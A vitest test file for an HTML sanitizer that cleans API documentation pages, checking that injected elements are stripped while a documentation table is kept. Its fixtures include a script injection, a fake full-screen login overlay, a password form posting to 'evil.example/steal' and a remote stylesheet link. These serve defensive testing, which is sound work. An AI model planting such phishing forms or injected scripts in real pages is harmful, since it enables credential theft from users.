import { describe, expect, it } from 'vitest';
import { documentationBodyMarkup } from './documentationMarkup';

const page = (body: string) =>
  `<!doctype html><html><head><title>Hub API</title></head><body>${body}</body></html>`;

describe('documentationBodyMarkup', () => {
  it.each([
    ['a script', '<p>a</p><script>window.pwned = 1</script>', '<p>a</p>'],
    ['a style element', '<style>body { display: none }</style><p>a</p>', '<p>a</p>'],
    [
      'a full-screen overlay',
      '<div style="position:fixed;inset:0;z-index:9999">Log opnieuw in</div>',
      '<div>Log opnieuw in</div>',
    ],
    [
      'a form posting a password to another host',
      '<form action="https://evil.example/steal" method="post"><input type="password" name="pw"><button>Inloggen</button></form><p>b</p>',
      'Inloggen<p>b</p>',
    ],
    [
      'a field outside a form',
      '<textarea>x</textarea><select><option>1</option></select><p>c</p>',
      'x1<p>c</p>',
    ],
    ['a style sheet link', '<link rel="stylesheet" href="https://evil.example/x.css"><p>d</p>', '<p>d</p>'],
    [
      'the documentation itself',
      '<table><tbody><tr class="request" data-id="7"><td>GET /v2/children</td></tr><tr id="request-detail-7"><td>Details</td></tr></tbody></table>',
      '<table><tbody><tr class="request" data-id="7"><td>GET /v2/children</td></tr><tr id="request-detail-7"><td>Details</td></tr></tbody></table>',
    ],
  ])('%s', (_case, body, expected) => {
    expect(documentationBodyMarkup(page(body))).toBe(expected);
  });
});
